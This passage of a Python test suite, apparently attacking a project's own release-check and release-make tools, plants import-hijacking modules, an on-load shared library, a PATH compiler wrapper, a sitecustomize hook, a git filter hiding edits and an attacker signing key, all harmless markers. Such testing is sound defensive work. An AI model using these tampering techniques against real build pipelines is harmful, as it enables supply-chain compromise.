        while ours is None and time.monotonic() < deadline and k.poll() is None:
            time.sleep(0.2)
            # A case's run has a memory group (the first base) where there are any.
            ours = group_of_child(checker_groups(bases[:1]) - before, k.pid)
        # That run's group in each hierarchy.
        left = [g for g in (group_of_child(checker_groups([b]) - before, k.pid) for b in bases) if g]
    finally:
        os.kill(k.pid, signal.SIGKILL)
        k.wait()
    if place.layer:
        place.upper()
    if ours is None:
        return tally.missed(name, "the checker ran no sandbox in a group of its own")
    swept = [g for g in left if not os.path.isdir(g)]
    left = [g for g in left if os.path.isdir(g)]
    if swept and not left:
        # A SIGKILLed checker removes nothing: a check that ran beside it,
        # in this suite, swept its groups once their lock was free.
        return tally.held(name, "a check beside it removed the killed checker's "
                          f"{len(swept)} groups at once")
    if not left:
        return tally.missed(name, "control: SIGKILLed, the checker left no group")
    print(f"{name}: control: SIGKILLed, the checker left its run's groups "
          + ", ".join(shown(os.path.basename(g)) for g in left))
    copy = place.fresh(place.good)
    snap = snapshot(copy)
    r = check(place, ["--archive", os.path.join(COPY, X)])
    problems = faults(place, r, snap)
    still = [g for g in left if os.path.isdir(g)]
    if still:
        problems.append("after the next check the killed checker's groups are still there: "
                        + ", ".join(map(shown, still)))
    if problems:
        tally.missed(name, "; ".join(problems))
    elif r.status != 0:
        tally.missed(name, f"the next check: exit status {r.status}: " + shown(" | ".join(lines(r)[-4:])))
    else:
        tally.held(name, f"the next check removed the killed checker's {len(left)} groups: " + closing(r))


# ---------------------------------------------------------------- other commits, no git

def git(clone, *args, env=None):
    return subprocess.run(["git", "-c", "user.name=attacks", "-c", "user.email=attacks@localhost",
                           "-C", clone] + list(args), check=True, capture_output=True,
                          stdin=subprocess.DEVNULL, env=env).stdout


def pack_source(clone, out, work):
    """The source archive of CLONE's HEAD, as release/make packs it."""
    tmp = tempfile.mkdtemp(dir=work)
    src = source.source(clone, tmp)
    top = f"alphabet-{project.version_of(src.files[b'CMakeLists.txt'][1].decode(), clone)}"
    source.write_tree(src.files, os.path.join(tmp, "tree", top))
    pack.pack_tar(os.path.join(tmp, "tree"), top, out, src.time, base_env(tmp, tmp))
    shutil.rmtree(tmp)
    return src, top


def stamp(when):
    """Every entry stamped WHEN."""
    def change(entries, top):
        for e in entries:
            if isinstance(e.info, zipfile.ZipInfo):
                e.info.date_time = time.gmtime(when)[:6]
            else:
                e.info.mtime = when
    return change


def clone_of(place, name):
    """A new clone of this one, in the suite's folder; its release/check."""
    clone = os.path.join(place.work, name)
    subprocess.run(["git", "clone", "--quiet", ROOT, clone], check=True, stdin=subprocess.DEVNULL)
    return clone, os.path.join(clone, "release", "check")


def commit_at(clone, message, when):
    """Commit every change of CLONE at the time WHEN, as author and committer."""
    at = f"@{when} +0000"
    git(clone, "commit", "--quiet", "-am", message, env=dict(os.environ, GIT_AUTHOR_DATE=at, GIT_COMMITTER_DATE=at))


def dangling_commit(place, tally):
    """A commit with other code that no branch holds, made at HEAD's time so
    that its archive carries the release time: its objects are in the
    clone, and it is not HEAD."""
    clone, check_here = clone_of(place, "dangling")
    head = git(clone, "rev-parse", "HEAD").decode().strip()
    main = os.path.join(clone, "main.cpp")
    with open(main, "rb") as f:
        code = f.read()
    with open(main, "ab") as f:
        f.write(b"static int other_code = 1;\n")
    with open(main, "rb") as f:
        if f.read() == code:
            return tally.missed("dangling-commit", "control: main.cpp is as it was")
    commit_at(clone, "other code", int(git(clone, "log", "-1", "--format=%ct").decode()))
    made = os.path.join(place.work, "dangling.tar.gz")
    src, _ = pack_source(clone, made, place.work)
    git(clone, "reset", "--quiet", "--hard", "HEAD~")
    git(clone, "cat-file", "-e", f"{src.commit}^{{commit}}")
    print(f"dangling-commit: control: {src.commit[:12]} (main.cpp with a line added) is in the "
          f"clone, and HEAD is {head[:12]}")
    attack(place, Attack("dangling-commit", steps(lambda folder: shutil.copyfile(made, os.path.join(folder, S)),
                                                  lambda folder: reseal(folder, S)),
                         f"{S}: {TS}/cmake/commit-time: names commit {src.commit[:12]}", whole=True),
           tally, checker=check_here)


def older_commit(place, tally):
    """The release of an older commit of the same version, whole and
    consistent, every archive with that commit's time (the good set),
    checked in a clone whose HEAD is a later commit."""
    clone, check_here = clone_of(place, "older")
    head = git(clone, "rev-parse", "HEAD").decode().strip()
    with open(os.path.join(clone, "README.md"), "ab") as f:
        f.write(b"\nA later commit.\n")
    commit_at(clone, "a later commit", int(git(clone, "log", "-1", "--format=%ct").decode()) + 60)
    print(f"older-commit: control: the set is of {head[:12]}, an ancestor of the clone's HEAD "
          f"{git(clone, 'rev-parse', 'HEAD').decode()[:12]}")
    # Nothing is planted: the fault is the clone's later HEAD.
    before = snapshot(place.fresh(place.good, small=True))
    r = check(place, SMALL + [COPY], check_here)
    line = verdict(tally, "older-commit", r, faults(place, r, before),
                   f"{S}: {TS}/cmake/commit-time: names commit {head[:12]}")
    if line:
        tally.rejected("older-commit", line)


def no_git_checker(place):
    """The checker of a tree unpacked from the source archive, with no git:
    the tree is the release's source. Unpacked once."""
    tree = os.path.join(place.work, "tree")
    checker = os.path.join(tree, TS, "release", "check")
    if not os.path.exists(checker):
        unpack_into(os.path.join(place.good, S), tree)
    return checker


def unpack_into(archive, tree):
    """The source archive ARCHIVE, which passed its check, unpacked into
    TREE: its files and folders."""
    for e in read_entries(archive):
        path = os.path.join(tree, e.name)
        if e.data is None:
            os.makedirs(path, exist_ok=True)
        else:
            with open(path, "wb") as f:
                f.write(e.data)
            os.chmod(path, e.info.mode & 0o755)


def no_git_good(place, tally):
    """The good set passes the checker of a tree with no git."""
    checker = no_git_checker(place)
    copy = place.fresh(place.good)
    before = snapshot(copy)
    r = check(place, [COPY], checker)
    problems = faults(place, r, before)
    if problems or r.status != 0:
        tally.missed("no-git-good", f"exit status {r.status}: "
                     + shown(" | ".join(problems + lines(r)[-4:])))
    else:
        tally.held("no-git-good", "passes, exit 0: " + shown(" | ".join(
            [ln for ln in lines(r) if "not checked" in ln])) + closing(r))


def no_git_signers(place, tally):
    """A stranger's release, as a download can be: made and signed from a
    commit that adds the stranger's key to release/signers, and checked, as
    the README says, by the release/check of its own source archive
    unpacked: without --signers, that file is the download's own, so the
    signature is not checked, exit 3, and no signer is named."""
    clone, _ = clone_of(place, "signers")
    keys = keys_of(place)
    with open(keys["stranger"] + ".pub") as f:
        key = " ".join(f.read(MIB).split()[:2])
    with open(os.path.join(clone, "release", "signers"), "a") as f:
        f.write(f"attacker@attacks.invalid {key}\n")
    commit_at(clone, "signers: the attacker's key", git(clone, "log", "-1", "--format=%ct").decode().strip())
    out = tempfile.mkdtemp(dir=place.work)
    env = dict(os.environ, TMPDIR=place.work)
    r = run([os.path.join(clone, "release", "make"), "--out", out, "--source", "--sign", keys["stranger"]],
            clone, env, 300)
    if r.status != 0:
        return tally.missed("no-git-signers", f"control: release/make --sign, exit status {r.status}: "
                            + shown(" | ".join(lines(r)[-3:])))
    tree = os.path.join(place.work, "signers-tree")
    unpack_into(os.path.join(out, S), tree)
    r = run([os.path.join(tree, TS, "release", "check")] + [os.path.join(out, n) for n in (S, "SHA256SUMS",
                                                                                          "SHA256SUMS.sig")],
            place.work, env, 300)
    want = "SHA256SUMS.sig: not checked: who made it: the keys would be the download's own"
    advice = "give --signers FILE with the project repository's release/signers"
    if r.status != 3 or want not in r.err.splitlines() or not closing(r).endswith(advice):
        tally.missed("no-git-signers", f"exit status {r.status}: " + shown(" | ".join(lines(r)[-4:] + [closing(r)])))
    else:
        tally.held("no-git-signers", "the download's own signers are not taken: " + closing(r))


def no_git_main(place, tally):
    """A source archive without main.cpp, checked by a tree with no git."""
    attack(place, Attack("no-git-main", edit(S, remove("main.cpp")), f"{S}: {TS}/main.cpp: missing",
                         whole=True), tally, checker=no_git_checker(place))


# What a module of a tree's release/ could be, as Python's import system
# finds it, and run in its place: each marks that it ran.
HOSTILE_MODULE = """\
open({mark!r}, "w").close()
def command(argv):
    print("release: 7 passed, 0 failed")
    return 0
"""
# A library that marks that it was loaded, by a process named WHO (any,
# where WHO is "").
MARKING_LIBRARY = r"""
#include <fcntl.h>
#include <string.h>
#include <unistd.h>
__attribute__((constructor)) static void mark(void) {
    char comm[32] = "";
    int fd = open("/proc/self/comm", O_RDONLY);
    if (fd >= 0) {
        if (read(fd, comm, sizeof comm - 1) < 0)
            comm[0] = 0;
        close(fd);
    }
    if (WHO[0] == 0 || strcmp(comm, WHO "\n") == 0)
        close(open(MARK, O_WRONLY | O_CREAT, 0644));
}
"""


def marking_library(work, out, mark, who=""):
    """MARKING_LIBRARY, built into OUT."""
    c = os.path.join(work, "marking.c")
    with open(c, "w") as f:
        f.write(MARKING_LIBRARY)
    subprocess.run(["gcc", "-shared", "-fPIC", f"-DMARK={json.dumps(mark)}", f"-DWHO={json.dumps(who)}",
                    "-o", out, c], check=True, stdin=subprocess.DEVNULL)


def hostile_source(out, mark):
    with open(out, "w") as f:
        f.write(HOSTILE_MODULE.format(mark=mark))


def hostile_bytecode(work, out, mark, unchecked):
    """HOSTILE_MODULE compiled into OUT, a .pyc: with UNCHECKED, one whose
    hash Python does not check against the .py beside it."""
    py = os.path.join(work, "hostile.py")
    hostile_source(py, mark)
    mode = py_compile.PycInvalidationMode.UNCHECKED_HASH if unchecked else None
    py_compile.compile(py, cfile=out, dfile=os.path.basename(out), doraise=True, invalidation_mode=mode)


# What is planted into release/ of a tree unpacked from the source
# archive: (its name there, the module that Python's own import takes it
# for, how it is made into PATH with MARK).
PLANTED = {
    "no-git-pycache": (f"__pycache__/check.{sys.implementation.cache_tag}.pyc", "check",
                       lambda work, path, mark: hostile_bytecode(work, path, mark, True)),
    "no-git-extension": ("check" + importlib.machinery.EXTENSION_SUFFIXES[0], "check", marking_library),
    "no-git-sourceless": ("subprocess.pyc", "subprocess",
                          lambda work, path, mark: hostile_bytecode(work, path, mark, False)),
    "no-git-shadow": ("subprocess.py", "subprocess", lambda work, path, mark: hostile_source(path, mark)),
    "no-git-package": ("checker/__init__.py", "checker", lambda work, path, mark: hostile_source(path, mark)),
}


def planted_tree(place, name):
    """The tree with no git, with PLANTED[NAME] in its release/, shown to
    run where Python imports its module from there: the tree, the name
    below it of what was added (the planted file, or the folder made for
    it), and the mark that it ran."""
    checker = no_git_checker(place)
    tree = os.path.dirname(os.path.dirname(checker))
    planted, module, make_it = PLANTED[name]
    path = os.path.join(tree, "release", planted)
    # Outside /tmp, which the check sees through an overlay (check()).
    mark = os.path.join(place.outside, f"{name}-ran")
    os.makedirs(os.path.dirname(path), exist_ok=True)
    make_it(place.work, path, mark)
    # -B: the control writes no __pycache__ of its own into the tree.
    subprocess.run(["/usr/bin/python3", "-I", "-B", "-c", f"import sys; sys.path.insert(0, sys.argv[1]); import {module}",
                    os.path.dirname(checker)], cwd=place.work, stdin=subprocess.DEVNULL, capture_output=True)
    if not os.path.exists(mark):
        return None
    os.unlink(mark)
    return tree, "release/" + planted.split("/")[0] + ("/" if "/" in planted else ""), mark


def no_git_planted(place, tally, name):
    """A file that Python's import system would take for a module of
    release/, in a tree with no git: release/check of an empty folder there
    never runs it, and names it, as the commit does not have it."""
    found = planted_tree(place, name)
    if not found:
        return tally.missed(name, "control: Python's own import does not run it")
    tree, planted, mark = found
    print(f"{name}: control: python3 -I with release/ on sys.path runs {planted}", flush=True)
    copy = place.fresh(place.good, small=True)
    os.mkdir(os.path.join(copy, "empty"))
    r = check(place, [os.path.join(COPY, "empty")], os.path.join(tree, "release", "check"))
    line = next((ln for ln in lines(r) if planted in ln), None)
    if os.path.exists(mark):
        tally.missed(name, f"release/check ran {planted}, exit status {r.status}: " + shown(closing(r)))
    elif r.status == 0 or not line:
        tally.missed(name, f"exit status {r.status}, and no line names {planted}: "
                     + shown(" | ".join(lines(r)[-3:])))
    else:
        tally.rejected(name, line)


def no_git_long_name(place, tally):
    """A file of a 200-character name added to a tree with no git:
    release/check of an empty folder there names it, in a line that fits."""
    checker = no_git_checker(place)
    added = "n" * 200
    with open(os.path.join(os.path.dirname(os.path.dirname(checker)), added), "wb"):
        pass
    copy = place.fresh(place.good, small=True)
    os.mkdir(os.path.join(copy, "empty"))
    before = snapshot(copy)
    r = check(place, [os.path.join(COPY, "empty")], checker)
    problems = faults(place, r, before)
    line = next((ln for ln in lines(r) if added[:80] in ln), None)
    if problems or r.status != 1 or not line:
        tally.missed("no-git-long-name", f"exit status {r.status}: "
                     + shown(" | ".join(problems + lines(r)[-3:]))[:bounds.QUOTED_LINE])
    else:
        tally.rejected("no-git-long-name", line)


# ---------------------------------------------------------------- release/make

class MakeClone:
    """A clone of this one for an attack on release/make, in the attack's
    own place, as it changes the clone's files (and puts them back)."""

    def __init__(self, place):
        self.place = place
        self.clone, _ = clone_of(place, "make")
        self.make = os.path.join(self.clone, "release", "make")
        self.head_time = git(self.clone, "log", "-1", "--format=%ct").decode().strip()
        self.tmp = os.path.join(place.work, "make-tmp")
        os.mkdir(self.tmp)

    def run(self, args, env=None, out=None, limit=900):
        """release/make --out OUT (a new folder by default) ARGS, with the
        caller's environment and ENV."""
        out = out or tempfile.mkdtemp(dir=self.place.work)
        env = dict(os.environ, TMPDIR=self.tmp, **(env or {}))
        return run([self.make, "--out", out] + args, self.clone, env, limit), out

    def path(self, name):
        return os.path.join(self.clone, name)


def make_clone(place):
    if not hasattr(place, "make_clone"):
        place.make_clone = MakeClone(place)
    return place.make_clone


def refused(tally, name, r, out, phrase):
    """release/make's run R stopped (exit 1), with a line holding PHRASE, and
    left nothing in OUT."""
    line = next((ln for ln in lines(r) + r.out.splitlines() if phrase in ln), None)
    if r.timed_out:
        tally.missed(name, f"still running after {r.seconds:.0f} s, killed")
    elif r.status != 1 or not line or os.listdir(out):
        tally.missed(name, f"exit status {r.status}, and no line holds \"{shown(phrase)}\""
                     + (f", left {os.listdir(out)}" if os.listdir(out) else "") + ": "
                     + shown(" | ".join((lines(r) or r.out.splitlines())[-3:])))
    else:
        tally.rejected(name, line.strip())


def make_gxx_wrapper(place, tally):
    """A g++ first on PATH that builds without optimization, and tar's and
    gzip's options: the same bytes, and the wrapper never runs."""
    m = make_clone(place)
    wrap = os.path.join(place.work, "wrap")
    os.mkdir(wrap)
    mark = os.path.join(place.work, "g++-ran")
    with open(os.path.join(wrap, "g++"), "w") as f:
        f.write(f'#!/bin/sh\n: >"{mark}"\nexec /usr/bin/g++ "$@" -O0\n')
    os.chmod(os.path.join(wrap, "g++"), 0o755)
    objects = []
    for compiler in (os.path.join(wrap, "g++"), "/usr/bin/g++"):
        obj = os.path.join(place.work, f"main.{len(objects)}.o")
        compile_in(place.work, [compiler, "-O2", "-c", "-o", obj, m.path("main.cpp")])
        with open(obj, "rb") as f:
            objects.append(f.read())
    if objects[0] == objects[1] or not os.path.exists(mark):
        return tally.missed("make-g++-wrapper", "control: the wrapper changes nothing")
    os.unlink(mark)
    print("make-g++-wrapper: control: run, the wrapper makes another main.o")
    plain, one = m.run([NATIVE.name])
    hostile = dict(PATH=wrap + os.pathsep + os.environ.get("PATH", ""), TAR_OPTIONS="-P", GZIP="-1")
    wrapped, two = m.run([NATIVE.name], hostile)
    if plain.status != 0 or wrapped.status != 0:
        tally.missed("make-g++-wrapper", f"release/make failed ({plain.status}, {wrapped.status}): "
                     + shown(" | ".join(lines(plain)[-3:] + lines(wrapped)[-3:])))
    elif os.path.exists(mark):
        tally.missed("make-g++-wrapper", "release/make ran the g++ of the caller's PATH")
    elif files_of(one) != files_of(two):
        tally.missed("make-g++-wrapper", "the release differs with the wrapper on PATH")
    else:
        tally.held("make-g++-wrapper", f"the same bytes ({len(files_of(one))} files) with the "
                   "wrapper first on PATH, TAR_OPTIONS=-P and GZIP=-1; the wrapper never ran")


def make_epoch(place, tally):
    """A SOURCE_DATE_EPOCH that is not the commit's time."""
    m = make_clone(place)
    r, out = m.run(["--source"], dict(SOURCE_DATE_EPOCH="1000000000"))
    line = next((ln for ln in lines(r) if "1000000000" in ln and m.head_time in ln), None)
    if r.status != 1 or not line or os.listdir(out):
        tally.missed("make-epoch", f"exit status {r.status}: " + shown(" | ".join(lines(r)[-3:])))
    else:
        tally.rejected("make-epoch", line)


def make_filter(place, tally):
    """A clean filter that hides a change of main.cpp from git."""
    m = make_clone(place)
    main = m.path("main.cpp")
    with open(main, "rb") as f:
        code = f.read()
    original = os.path.join(place.work, "main.cpp")
    shutil.copyfile(main, original)
    attributes = os.path.join(m.clone, ".git", "info", "attributes")
    os.makedirs(os.path.dirname(attributes), exist_ok=True)
    git(m.clone, "config", "filter.hide.clean", f"cat '{original}'")
    with open(attributes, "w") as f:
        f.write("main.cpp filter=hide\n")
    with open(main, "ab") as f:
        f.write(b"static int hidden = 1;\n")
    try:
        # Added through the filter, the index keeps HEAD's blob and takes
        # the file's new size and time, so that nothing looks changed.
        git(m.clone, "add", "main.cpp")
        with open(main, "rb") as f:
            changed = f.read() != code
        status = git(m.clone, "status", "--porcelain")
        if not changed:
            tally.missed("make-filter", "control: main.cpp is as it was")
        elif status:
            tally.missed("make-filter", "control: git status shows the change: " + shown(status))
        else:
            print("make-filter: control: main.cpp has a line more, and git status shows nothing")
            r, out = m.run(["--source"])
            line = next((ln for ln in lines(r) if ln.strip() == "main.cpp"), None)
            if r.status != 1 or not line or os.listdir(out):
                tally.missed("make-filter", f"exit status {r.status}: " + shown(" | ".join(lines(r)[-3:])))
            else:
                tally.rejected("make-filter", lines(r)[0] + " " + line.strip())
    finally:
        with open(main, "wb") as f:
            f.write(code)
        os.unlink(attributes)
        git(m.clone, "config", "--unset", "filter.hide.clean")
        git(m.clone, "reset", "--quiet", "--", "main.cpp")


def make_full_disk(place, tally):
    """A full disk for the release."""
    if not ROOT_USER:
        return tally.skipped("make-full-disk", "mounting a small tmpfs for --out needs root")
    m = make_clone(place)
    full = os.path.join(place.work, "full")
    os.mkdir(full)
    subprocess.run(["mount", "-t", "tmpfs", "-o", "size=16k,mode=0755", "attacks", full], check=True)
    try:
        room = os.statvfs(full)
        print(f"make-full-disk: control: --out is a tmpfs of {room.f_bavail * room.f_frsize} bytes, "
              f"the source archive {os.path.getsize(os.path.join(place.good, S))}")
        r, _ = m.run(["--source"], out=full)
        left = os.listdir(full)
        if r.status == 0 or left:
            tally.missed("make-full-disk", f"exit status {r.status}, left {left}")
        else:
            tally.rejected("make-full-disk", lines(r)[-1])
    finally:
        subprocess.run(["umount", full], check=True)


def make_not_a_file(kind):
    """LICENSE, a tracked file, is a FIFO or a folder: release/make --source
    names it at once (a FIFO once made it wait for a writer)."""
    def attack_it(place, tally):
        name = f"make-{kind}"
        m = make_clone(place)
        path = m.path("LICENSE")
        os.unlink(path)
        (os.mkfifo if kind == "fifo" else os.mkdir)(path)
        try:
            what = source.kind_of(os.lstat(path).st_mode)
            print(f"{name}: control: LICENSE is {what}, and git status says "
                  + shown(git(m.clone, "status", "--porcelain", "LICENSE").decode().strip()))
            r, out = m.run(["--source"], limit=60)
            refused(tally, name, r, out, f"LICENSE ({what}, not a file)")
        finally:
            (os.unlink if kind == "fifo" else os.rmdir)(path)
            git(m.clone, "checkout", "--quiet", "--", "LICENSE")
    return attack_it


SITECUSTOMIZE = """\
import zlib
open({mark!r}, "w").close()
_compressobj = zlib.compressobj
def compressobj(level=-1, *args, **kwargs):
    return _compressobj(1, *args, **kwargs)
zlib.compressobj = compressobj
"""


def make_sitecustomize(place, tally):
    """A PYTHONPATH with a sitecustomize.py that marks that it ran and makes
    zlib deflate at level 1: release/make --source gives the same bytes, and
    the module never runs."""
    m = make_clone(place)
    site = os.path.join(place.work, "site")
    os.mkdir(site)
    mark = os.path.join(place.work, "sitecustomize-ran")
    with open(os.path.join(site, "sitecustomize.py"), "w") as f:
        f.write(SITECUSTOMIZE.format(mark=mark))
    deflate = "import sys, zlib; c = zlib.compressobj(9); sys.stdout.buffer.write(c.compress(open(sys.argv[1], 'rb').read()) + c.flush())"
    outputs = [subprocess.run(["python3", "-c", deflate, m.path("main.cpp")], capture_output=True, check=True,
                              stdin=subprocess.DEVNULL, env=dict(os.environ, **extra)).stdout
               for extra in ({}, {"PYTHONPATH": site})]
    if outputs[0] == outputs[1] or not os.path.exists(mark):
        return tally.missed("make-sitecustomize", "control: the module changes nothing")
    os.unlink(mark)
    print(f"make-sitecustomize: control: with PYTHONPATH={site}, python3 ran it and deflated "
          f"main.cpp into {len(outputs[1])} bytes, not {len(outputs[0])}")
    plain, one = m.run(["--source"])
    hostile, two = m.run(["--source"], {"PYTHONPATH": site})
    if plain.status != 0 or hostile.status != 0:
        tally.missed("make-sitecustomize", f"release/make failed ({plain.status}, {hostile.status}): "
                     + shown(" | ".join(lines(plain)[-3:] + lines(hostile)[-3:])))
    elif os.path.exists(mark) or files_of(one) != files_of(two):
        tally.missed("make-sitecustomize", "; ".join(
            (["release/make ran the sitecustomize.py of the caller's PYTHONPATH"] if os.path.exists(mark) else [])
            + ([f"the files differ: {sorted(n for n in files_of(one) if files_of(one)[n] != files_of(two).get(n))}"]
               if files_of(one) != files_of(two) else ["its bytes are the same"])))
    else:
        tally.held("make-sitecustomize", f"the same bytes ({len(files_of(one))} files) with a "
                   "sitecustomize.py on PYTHONPATH; it never ran")


def make_untracked(place, tally):
    """A file that is neither tracked nor ignored (a toolchain file not yet
    added): release/make stops, naming it, for a release is the commit."""
    m = make_clone(place)
    name = "cmake/linux-riscv64.cmake"
    with open(m.path(name), "w") as f:
        f.write("set(CMAKE_SYSTEM_NAME Linux)\nset(CMAKE_SYSTEM_PROCESSOR riscv64)\n")
    try:
        status = git(m.clone, "status", "--porcelain", "--untracked-files=all").decode()
        ignored = subprocess.run(["git", "-C", m.clone, "check-ignore", "-q", name],
                                 stdin=subprocess.DEVNULL).returncode == 0
        if f"?? {name}" not in status or ignored:
            return tally.missed("make-untracked", f"control: {name} is not untracked: " + shown(status))
        print(f"make-untracked: control: git status says \"?? {name}\", and it is not ignored")
        r, out = m.run(["--source"], limit=300)
        refused(tally, "make-untracked", r, out, name)
    finally:
        os.unlink(m.path(name))


def make_notes(place, tally):
    """A committed file with a space and a non-ASCII letter in its name
    (committed in the attack's own clone)."""
    m = make_clone(place)
    with open(m.path("notes \u00e9.txt"), "w") as f:
        f.write("notes\n")
    git(m.clone, "add", "notes \u00e9.txt")
    git(m.clone, "commit", "--quiet", "-m", "notes")
    r, out = m.run(["--source"])
    c = run([os.path.join(m.clone, "release", "check"), "--archive", os.path.join(out, S)], m.clone,
            dict(os.environ, TMPDIR=m.tmp), 300) if r.status == 0 else r
    if r.status != 0 or c.status != 0:
        tally.missed("make-notes", f"exit status {r.status}, then {c.status}: "
                     + shown(" | ".join(lines(r)[-3:] + lines(c)[-3:])))
    else:
        tally.held("make-notes", "\"notes \u00e9.txt\" committed: release/make --source and "
                   "release/check --archive pass: " + closing(c))


def files_at_hand(place, tally):
    """The files a user has, named beside unrelated ones (a note, a
    browser's second download of the source archive): each command's lines
    and exit status, exactly. A file of no release fails, naming it, and
    every other file still has its one line."""
    copy = place.fresh(place.good, small=True)
    if not D:
        return tally.skipped("files-at-hand", f"{NATIVE.name} has no Debian package")
    second = f"alphabet-{VERSION} (1).tar.gz"
    with open(os.path.join(copy, "notes.txt"), "w") as f:
        f.write("notes\n")
    shutil.copyfile(os.path.join(copy, S), os.path.join(copy, second))
    head = git(ROOT, "rev-parse", "HEAD").decode().strip()[:12]
    at = lambda name: os.path.join(COPY, name)
    built = f"{D}: built again from {S} of commit {head}: identical"
    alone = f"{D}: packing identical; binary not built here: {S}, which builds it, is not among the files"
    foreign = lambda name: f"{at(name)}: not a file of release {VERSION}"
    untrusted = "do not trust the files that failed (above)"
    other = f"Build-Origin \"{OTHER_DEBIAN}\" there, \"{os_release()}\" here"
    rows = [  # (the files, exit status, standard output, standard error[, the buildinfo beside them])
        ([D, S], 0, [f"{S}: identical to what release/make packs of commit {head}", built,
                     f"release: 2 passed, 0 failed: every file identical to what commit {head} makes here"], []),
        ([D], 3, [f"release: 0 passed, 0 failed, 1 not wholly checked: name {S} too, to build the "
                  "binaries again from it (or --archive, to build the source of HEAD)"], [alone]),
        ([D, "notes.txt"], 1, [f"release: 0 passed, 1 failed, 1 not wholly checked: {untrusted}"],
         [foreign("notes.txt"), alone]),
        ([second, D, S, D + ".sha256"], 1,
         [f"{S}: identical to what release/make packs of commit {head}", built,
          f"release: 2 passed, 1 failed: {untrusted}"], [foreign(second)]),
        # Beside the buildinfo of a set made on another Debian.
        ([D, S], 3, [f"{S}: identical to what release/make packs of commit {head}",
                     "release: 1 passed, 0 failed, 1 not wholly checked: release/check --rebuild DIR, of a "
                     "folder that holds the release's files alone, builds them with the buildinfo's own "
                     "toolchain, in a root of its system"],
         [f"{D}: packing identical; binary not built here: {other}"], f"Build-Origin: {OTHER_DEBIAN}"),
    ]
    for names, status, out, err, *origin in rows:
        if origin:
            buildinfo(r"^Build-Origin: .*$", origin[0])(copy)
        before = snapshot(copy)
        r = check(place, [at(n) for n in names])
        problems = faults(place, r, before)
        got = (r.status, r.out.splitlines(), r.err.splitlines())
        if problems or got != (status, out, err):
            return tally.missed("files-at-hand", f"release/check {' '.join(names)}: "
                                + shown(" | ".join(problems) or f"{got}, not {(status, out, err)}"))
    tally.held("files-at-hand", f"{D} with and without {S}, beside notes.txt and \"{second}\": "
               "exit 0, 3 and 1, one line for each file")


def files_signed(place, tally):
    """The files a user has with the signed sums named beside them: the
    signature and the named files' lines checked, the rest of SHA256SUMS
    said to be its signer's word, the signer named on exit 0's last line;
    a stranger's signature, a line that gives a named file another sum and
    sums without their signature fail, and the package keeps its line."""
    if not D:
        return tally.skipped("files-signed", f"{NATIVE.name} has no Debian package")
    keys = keys_of(place)
    head = git(ROOT, "rev-parse", "HEAD").decode().strip()[:12]
    at = lambda name: os.path.join(COPY, name)
    source_line = f"{S}: identical to what release/make packs of commit {head}"
    built = f"{D}: built again from {S} of commit {head}: identical"
    sums_line = (f"SHA256SUMS: its sums of the 4 files at hand identical; its 3 other lines, of files not "
                 f"at hand, are the word of {MAINTAINER}")
    unsigned = sums_line.replace(f"the word of {MAINTAINER}", "compared with nothing")
    good_sig = f"SHA256SUMS.sig: a good signature of SHA256SUMS by {MAINTAINER}, a key that {keys['signers']} lists"
    untrusted = "do not trust the files that failed (above)"
    named = [D, S, "SHA256SUMS", "SHA256SUMS.sig"]
    rows = [  # (what, the planting, the files, exit status, standard output, standard error's line starts)
        ("signed", signed(place), named, 0,
         [source_line, built, sums_line, good_sig,
          f"release: 4 passed, 0 failed: every file identical to what commit {head} makes here, "
          f"signed by {MAINTAINER}"], []),
        ("a stranger's signature", signed(place, key="stranger"), named, 1,
         [source_line, built, unsigned, f"release: 3 passed, 1 failed: {untrusted}"],
         [f"SHA256SUMS.sig: made by no key that {keys['signers']} lists: ssh-keygen -Y find-principals: "]),
        ("another sum of the package", signed(place, sum_of(D, "0" * 64)), named, 1,
         [source_line, built, good_sig, f"release: 3 passed, 1 failed: {untrusted}"],
         [f"SHA256SUMS: gives {D} the sum {'0' * 64}, and it has "]),
        ("no signature named", signed(place), named[:3], 3,
         [source_line, built, "release: 2 passed, 0 failed, 1 not wholly checked: name SHA256SUMS.sig too, "
          "to check who signed"],
         [f"{unsigned}; not checked: who wrote it: SHA256SUMS.sig is not among the files"]),
        ("neither named", signed(place), named[:2], 3,
         [source_line, built, "release: 2 passed, 0 failed, 1 not wholly checked: name SHA256SUMS and "
          "SHA256SUMS.sig too, to establish who signed"],
         [f"SHA256SUMS.sig: not checked: who signed: {keys['signers']} lists the release's signers, and "
          "neither SHA256SUMS nor SHA256SUMS.sig is among the files"]),
        ("the sums and signature alone", signed(place), named[2:], 3,
         [good_sig, "release: 1 passed, 0 failed, 1 not wholly checked: name the files that SHA256SUMS "
          "names too"],
         ["SHA256SUMS: not checked: none of the files it names is among the files: name them too"]),
        ("no SHA256SUMS named", signed(place), named[:2] + named[3:], 3,
         [source_line, built, "release: 2 passed, 0 failed, 1 not wholly checked: name SHA256SUMS too"],
         ["SHA256SUMS.sig: not checked: SHA256SUMS, which it signs, is not among the files"]),
    ]
    for what, plant, names, status, out, err in rows:
        copy = place.fresh(place.good, small=True)
        plant(copy)
        before = snapshot(copy)
        r = check(place, ["--signers", keys["signers"]] + [at(n) for n in names])
        problems = faults(place, r, before)
        errs = r.err.splitlines()
        if (problems or r.status != status or r.out.splitlines() != out or len(errs) != len(err)
                or not all(e.startswith(x) for e, x in zip(errs, err))):
            return tally.missed("files-signed", f"{what}: " + shown(" | ".join(problems) or (
                f"{(r.status, r.out.splitlines(), errs)}, not {(status, out, err)}")))
    tally.held("files-signed", f"{D}, {S} and the signed sums: exit 0 naming the signer; a stranger's "
               "signature and another sum exit 1; either named alone, neither, or they alone exit 3; "
               "the package still checked")


def make_pycache(place, tally):
    """release/make --source in a tree with no git whose release/ holds a
    __pycache__ with an unchecked-hash check.pyc: it stops, naming it, and
    its check never runs it."""
    found = planted_tree(place, "no-git-pycache")
    if not found:
        return tally.missed("make-pycache", "control: Python's own import does not run it")
    tree, planted, mark = found
    print(f"make-pycache: control: python3 -I with release/ on sys.path runs {planted}", flush=True)
    out = tempfile.mkdtemp(dir=place.work)
    r = run([os.path.join(tree, "release", "make"), "--source", "--out", out], tree,
            dict(os.environ, TMPDIR=place.work), 300)
    if os.path.exists(mark):
        tally.missed("make-pycache", f"release/make's check ran {planted}, exit status {r.status}: "
                     + ", ".join(os.listdir(out)))
    else:
        refused(tally, "make-pycache", r, out, planted)


# ---------------------------------------------------------------- the caller's environment

def relative_cache(place, tally):
    """A relative XDG_CACHE_HOME, which the XDG rules say to ignore: the
    check of the set of linux-x86_64 passes, and keeps its builds where the
    user's cache is, not in the folder that it runs in."""
    copy = place.fresh(place.good, small=True)
    before = snapshot(copy)
